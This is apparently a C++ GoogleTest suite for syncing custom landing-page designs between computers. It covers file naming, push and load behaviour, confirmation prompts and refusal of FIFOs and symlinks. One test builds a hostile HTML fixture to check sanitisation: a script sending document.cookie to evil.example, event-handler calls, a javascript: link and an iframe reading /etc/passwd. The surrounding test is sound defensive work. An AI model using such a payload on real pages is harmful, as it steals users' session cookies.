// The custom landing-page designs through the sync folder: the names of each slot's files and
// keys, what a push sends and keeps, a load that asks first and then replaces design, preview and
// name whole, and what a load says when something is missing.
#include "RecordingAlerts.h"
#include "TestEnvironment.h"
#include "app/LandingPageSync.h"
#include "app/SyncTexts.h"
#include "links/VXLandingPageService.h"
#include "platform/Paths.h"
#include "platform/SyncFolder.h"
#include "platform/UserDefaults.h"

#include <QDir>
#include <QFile>
#include <functional>
#include <gtest/gtest.h>
#include <optional>
#include <sys/stat.h>

using namespace sv;

namespace {

class LandingPageSyncTest : public ::testing::Test {
protected:
    void SetUp() override {
        m_root = test::makeFolder(QStringLiteral("pages-%1").arg(++s_count));
        ASSERT_TRUE(SyncFolder::shared().setFolder(m_root));
        AlertService::setShared(m_alerts);
        m_appFolder = *paths::applicationFolder();
    }
    void TearDown() override { AlertService::setShared(nullptr); }

    SyncOutcome run(const std::function<void(SettingsSync::Done)>& start) {
        std::optional<SyncOutcome> outcome;
        start([&outcome](SyncOutcome o) { outcome = o; });
        EXPECT_TRUE(test::waitUntil([&] { return outcome.has_value(); }));
        return outcome.value_or(SyncOutcome::Failed);
    }
    SyncOutcome push(quint64 slot) {
        return run([&](SettingsSync::Done d) { m_pages.syncLandingPage(slot, d); });
    }
    SyncOutcome load(quint64 slot, int answer) {
        m_alerts->answers.push_back(answer);
        return run([&](SettingsSync::Done d) { m_pages.loadLandingPage(slot, d); });
    }
    QString document(const QString& name) const {
        return m_root + QStringLiteral("/Documents/") + name;
    }
    static QString preview(quint64 slot) {
        return VXLandingPageService::previewImagePathForCustomLandingPage(qint64(slot));
    }
    static QByteArray design(quint64 slot) {
        return test::readFile(VXLandingPageService::pathWithType(qint64(slot)));
    }
    // What another computer pushed for the slot.
    void theirs(quint64 slot, const QByteArray& page, const QByteArray& image,
                const QString& name) {
        test::writeFile(document(LandingPageSync::pageName(slot)), page);
        test::writeFile(document(LandingPageSync::previewName(slot)), image);
        ASSERT_TRUE(SyncFolder::shared().update([&](Dict& values) -> Status {
            values.insert(LandingPageSync::timeKey(slot), m_pushed);
            if (!name.isNull())
                values.insert(LandingPageSync::nameKey(slot), name);
            return {};
        }));
    }
    void mine(quint64 slot, const QString& html, const QByteArray& image, const QString& name) {
        ASSERT_TRUE(VXLandingPageService::storeCustomLandingPage(html, qint64(slot)));
        test::writeFile(preview(slot), image);
        VXLandingPageService::setName(name, qint64(slot));
    }

    static inline int s_count = 0;
    LandingPageSync m_pages{SyncFolder::shared()};
    std::shared_ptr<test::RecordingAlerts> m_alerts = std::make_shared<test::RecordingAlerts>();
    QString m_root;
    QString m_appFolder;
    const QDateTime m_pushed = QDateTime::fromSecsSinceEpoch(1700000000, Qt::UTC);
};

} // namespace

TEST_F(LandingPageSyncTest, EachSlotHasItsOwnFilesAndKeysAndSlotZerosPageNoNumber) {
    struct Case {
        quint64 slot;
        const char* page;
        const char* preview;
        const char* timeKey;
        const char* nameKey;
    };
    const Case cases[] = {
        {0, "customLandingPageSync.html", "customLandingPageSync0.png", "sv_sync_lp_ts",
         "sv_sync_lp_name0"},
        {1, "customLandingPageSync1.html", "customLandingPageSync1.png", "sv_sync_lp_ts1",
         "sv_sync_lp_name1"},
        {12, "customLandingPageSync12.html", "customLandingPageSync12.png", "sv_sync_lp_ts12",
         "sv_sync_lp_name12"},
    };
    for (const Case& c : cases) {
        EXPECT_EQ(LandingPageSync::pageName(c.slot), QString::fromLatin1(c.page));
        EXPECT_EQ(LandingPageSync::previewName(c.slot), QString::fromLatin1(c.preview));
        EXPECT_EQ(LandingPageSync::timeKey(c.slot), QString::fromLatin1(c.timeKey));
        EXPECT_EQ(LandingPageSync::nameKey(c.slot), QString::fromLatin1(c.nameKey));
    }
}

TEST_F(LandingPageSyncTest, APushSendsThePageThePreviewAndTheirEntries) {
    mine(3, QStringLiteral("<p>Grüße</p>"), QByteArray("\x89PNG three", 10),
         QStringLiteral("Promo"));
    ASSERT_EQ(push(3), SyncOutcome::Completed);
    EXPECT_EQ(test::readFile(document("customLandingPageSync3.html")),
              QStringLiteral("<p>Grüße</p>").toUtf8());
    EXPECT_EQ(test::readFile(document("customLandingPageSync3.png")),
              QByteArray("\x89PNG three", 10));
    const Dict values = SyncFolder::shared().values().valueOr({});
    EXPECT_EQ(values.value("sv_sync_lp_ts3").typeId(), QMetaType::QDateTime);
    EXPECT_EQ(values.value("sv_sync_lp_name3"), QStringLiteral("Promo"));
    EXPECT_FALSE(values.value("sv_sync_lp_mac").toString().isEmpty());
    EXPECT_FALSE(values.contains("sv_sync_lp_ts"));
    EXPECT_EQ(
        m_alerts->titles,
        QStringList{
            "The custom landing page \"Promo\" has been successfully synchronized to the sync folder."});
    EXPECT_EQ(m_alerts->buttons.value(0), QStringList{"Close"});
    // Nothing but the two files is left in the document folder.
    EXPECT_EQ(QDir(m_root + "/Documents").entryList(QDir::Files | QDir::Hidden),
              (QStringList{"customLandingPageSync3.html", "customLandingPageSync3.png"}));
}

TEST_F(LandingPageSyncTest, ASlotWithoutADesignSendsTheBlankTemplateAndKeepsTheFoldersPreview) {
    QFile::remove(VXLandingPageService::pathWithType(7));
    QFile::remove(preview(7));
    test::writeFile(document("customLandingPageSync7.png"), "pushed before");
    ASSERT_EQ(push(7), SyncOutcome::Completed);
    const QByteArray sent = test::readFile(document("customLandingPageSync7.html"));
    EXPECT_FALSE(sent.isEmpty());
    EXPECT_EQ(sent, VXLandingPageService::customLandingPageWithType(7).toUtf8());
    EXPECT_EQ(test::readFile(document("customLandingPageSync7.png")), "pushed before");
    EXPECT_EQ(m_alerts->titles, QStringList{"The custom landing page \"Custom Design 8\" has been "
                                            "successfully synchronized to the sync folder."});
}

TEST_F(LandingPageSyncTest, ALoadAsksAndOnlyALoadReplacesDesignPreviewAndName) {
    mine(0, QStringLiteral("<p>mine</p>"), "MINE", QStringLiteral("Mine"));
    theirs(0, "<p>theirs ü</p>", "THEIRS", QStringLiteral("Theirs"));
    const QByteArray myDesign = design(0);

    EXPECT_EQ(load(0, 1), SyncOutcome::Cancelled);
    EXPECT_EQ(design(0), myDesign);
    EXPECT_EQ(test::readFile(preview(0)), "MINE");
    EXPECT_EQ(VXLandingPageService::nameForCustomLandingPageType(0), QStringLiteral("Mine"));
    const QString question =
        QStringLiteral("Do you want to load the synchronized custom landing page "
                       "\"Theirs\" from %1?")
            .arg(synctexts::dateText(m_pushed));
    EXPECT_EQ(m_alerts->titles, QStringList{question});
    EXPECT_EQ(m_alerts->texts,
              QStringList{"Your local custom landing page will be overwritten with the "
                          "synchronized version if you continue. Data loss may occur."});
    EXPECT_EQ(m_alerts->buttons.value(0), (QStringList{"Load Custom Landing Page", "Cancel"}));

    EXPECT_EQ(load(0, 0), SyncOutcome::Completed);
    EXPECT_TRUE(design(0).contains("<p>theirs ü</p>")) << design(0).toStdString();
    EXPECT_EQ(test::readFile(preview(0)), "THEIRS");
    EXPECT_EQ(VXLandingPageService::nameForCustomLandingPageType(0), QStringLiteral("Theirs"));
    for (const QString& name : QDir(m_appFolder).entryList(QDir::Files | QDir::Hidden))
        EXPECT_FALSE(name.startsWith(QStringLiteral(".sv-part-"))) << name.toStdString();
}

// Another computer's design is outside HTML: what is loaded keeps its frame, styles and
// placeholders, and nothing of it runs or loads from elsewhere when the page is shown or
// published.
TEST_F(LandingPageSyncTest, AHostileDesignIsLoadedSanitised) {
    mine(1, QStringLiteral("<p>mine</p>"), "MINE", QStringLiteral("Mine"));
    theirs(1, R"html(<!DOCTYPE html><html><head><meta charset="utf-8">
<meta http-equiv="refresh" content="0;url=https://evil.example/">
<link rel="stylesheet" href="https://evil.example/s.css"><title>__FILENAME__</title>
<style>h1 { color: #9c4a1a; }</style>
<script>fetch('https://evil.example/?' + document.cookie)</script></head>
<body onload="steal()"><h1 onclick="steal()">__FILENAME__</h1>
<img src="https://evil.example/pixel.gif"><iframe src="file:///etc/passwd"></iframe>
<a href="javascript:steal()">x</a><a href="__PREVIEWURL__" download="__FILENAME__">Download</a>
<div class="preview">__PREVIEW__</div></body></html>)html",
           "THEIRS", QStringLiteral("Theirs"));
    EXPECT_EQ(load(1, 0), SyncOutcome::Completed);
    const QByteArray loaded = design(1);
    for (const char* gone : {"evil", "steal", "<script", "<iframe", "passwd", "javascript:"})
        EXPECT_FALSE(loaded.contains(gone)) << gone << "\n" << loaded.toStdString();
    for (const char* kept : {"<title>__FILENAME__</title>", "<style>h1 { color: #9c4a1a; }</style>",
                             "<h1>__FILENAME__</h1>", "<meta charset=\"utf-8\">",
                             "<a href=\"__PREVIEWURL__\" download=\"__FILENAME__\">Download</a>",
                             "<div class=\"preview\">__PREVIEW__</div>"})
        EXPECT_TRUE(loaded.contains(kept)) << kept << "\n" << loaded.toStdString();
}

TEST_F(LandingPageSyncTest, ALoadWithoutANameAsksWithoutOneAndKeepsTheLocalName) {
    mine(2, QStringLiteral("<p>mine</p>"), "MINE", QStringLiteral("Mine"));
    theirs(2, "<p>theirs</p>", "THEIRS", QString());
    EXPECT_EQ(load(2, 0), SyncOutcome::Completed);
    EXPECT_EQ(m_alerts->titles,
              QStringList{QStringLiteral(
                              "Do you want to load the synchronized custom landing page from %1?")
                              .arg(synctexts::dateText(m_pushed))});
    EXPECT_TRUE(design(2).contains("<p>theirs</p>")) << design(2).toStdString();
    EXPECT_EQ(VXLandingPageService::nameForCustomLandingPageType(2), QStringLiteral("Mine"));
}

TEST_F(LandingPageSyncTest, ALoadSaysWhatIsMissingAndChangesNothing) {
    struct Case {
        const char* name;
        bool time;
        std::optional<QByteArray> page;
        QString title;
        QString text;
        std::function<bool(const QString& path)> make = {}; // in place of the page
    };
    const QString refusedHint = QStringLiteral(
        "Synchronize the custom landing page to the sync folder again from the computer that "
        "made it.");
    const Case cases[] = {
        {"never pushed", false, QByteArray("<p>x</p>"),
         "No custom landing page has been synchronized.", ""},
        {"no page", true, std::nullopt,
         "The custom landing page file could not be read from the sync folder.",
         "Have you synchronized it to the sync folder before? If so, please try again."},
        {"no UTF-8", true, QByteArray("<p>\xff\xfe</p>"),
         "The custom landing page file could not be read from the sync folder. Please try again.", ""},
        {"a FIFO", true, std::nullopt,
         "The custom landing page file in the sync folder is not a regular file, so it was not "
         "read.",
         refusedHint,
         [](const QString& path) { return ::mkfifo(QFile::encodeName(path).constData(), 0600) == 0; }},
        {"a link", true, std::nullopt,
         "The custom landing page file in the sync folder is a symbolic link, so it was not read.",
         refusedHint,
         [](const QString& path) { return QFile::link(preview(5), path); }},
    };
    mine(5, QStringLiteral("<p>mine</p>"), "MINE", QStringLiteral("Mine"));
    const QByteArray myDesign = design(5);
    for (const Case& c : cases) {
        QFile::remove(m_root + "/kv.plist");
        QFile::remove(document("customLandingPageSync5.html"));
        if (c.page)
            test::writeFile(document("customLandingPageSync5.html"), *c.page);
        if (c.make) {
            ASSERT_TRUE(c.make(document("customLandingPageSync5.html"))) << c.name;
        }
        if (c.time) {
            ASSERT_TRUE(SyncFolder::shared().update([&](Dict& values) -> Status {
                values.insert("sv_sync_lp_ts5", m_pushed);
                return {};
            }));
        }
        m_alerts->titles.clear();
        m_alerts->texts.clear();
        EXPECT_EQ(load(5, 0), SyncOutcome::Failed) << c.name;
        EXPECT_EQ(m_alerts->titles, QStringList{c.title}) << c.name;
        EXPECT_EQ(m_alerts->texts, QStringList{c.text}) << c.name;
        EXPECT_EQ(design(5), myDesign) << c.name;
        EXPECT_EQ(test::readFile(preview(5)), "MINE") << c.name;
    }
    m_alerts->answers.clear();
}

TEST_F(LandingPageSyncTest, WithoutAFolderNeitherSideChanges) {
    mine(0, QStringLiteral("<p>mine</p>"), "MINE", QStringLiteral("Mine"));
    theirs(0, "<p>theirs</p>", "THEIRS", QStringLiteral("Theirs"));
    ASSERT_TRUE(SyncFolder::shared().setFolder(QString()));
    const QByteArray page = test::readFile(document("customLandingPageSync.html"));
    EXPECT_EQ(push(0), SyncOutcome::Failed);
    EXPECT_EQ(load(0, 0), SyncOutcome::Failed);
    m_alerts->answers.clear();
    EXPECT_EQ(m_alerts->ids, (QStringList{"syncNotSignedIn", "syncNotSignedIn"}));
    EXPECT_EQ(test::readFile(document("customLandingPageSync.html")), page);
    EXPECT_EQ(design(0), QByteArray("<p>mine</p>"));
    EXPECT_EQ(test::readFile(preview(0)), "MINE");
}
